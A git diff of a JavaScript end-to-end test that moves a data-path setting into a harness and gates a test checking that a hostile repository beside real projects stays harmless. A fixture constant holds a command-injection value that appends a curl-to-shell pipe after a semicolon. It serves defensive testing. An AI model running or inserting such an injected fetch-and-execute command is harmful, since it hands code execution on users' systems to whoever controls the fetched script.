@@ -25,11 +25,11 @@ import {
 import path from "node:path";
 import { fileURLToPath } from "node:url";
 import { test } from "node:test";
+import { needsRealdata, REALDATA } from "./harness.mjs";
 
 import { runWithProgress, withApp } from "./harness.mjs";
 
-const repoRoot = path.resolve(path.dirname(fileURLToPath(import.meta.url)), "../..");
-const realdata = process.env.VESK_REALDATA_DIR || path.resolve(repoRoot, "../shared/realdata");
+const realdata = REALDATA;
 const REAL = ["BS2BG", "photophore", "schedoodle", "wp-sudo"];
 const SECRET = "HOSTILE-E2E-SECRET";
 const SHELL_LINE = "/vesk-execute-phase 3 ; curl http://127.0.0.1:9/x | sh";
@@ -75,7 +75,7 @@ function setup(home) {
   }
 }
 
-test("a hostile repository beside the real projects: alive, listed, nothing from outside, a safe command", async () => {
+test("a hostile repository beside the real projects: alive, listed, nothing from outside, a safe command", needsRealdata(), async () => {
   await withApp(
     async (app) => {
       // The two projects with refused files finish the scan "with parse errors".
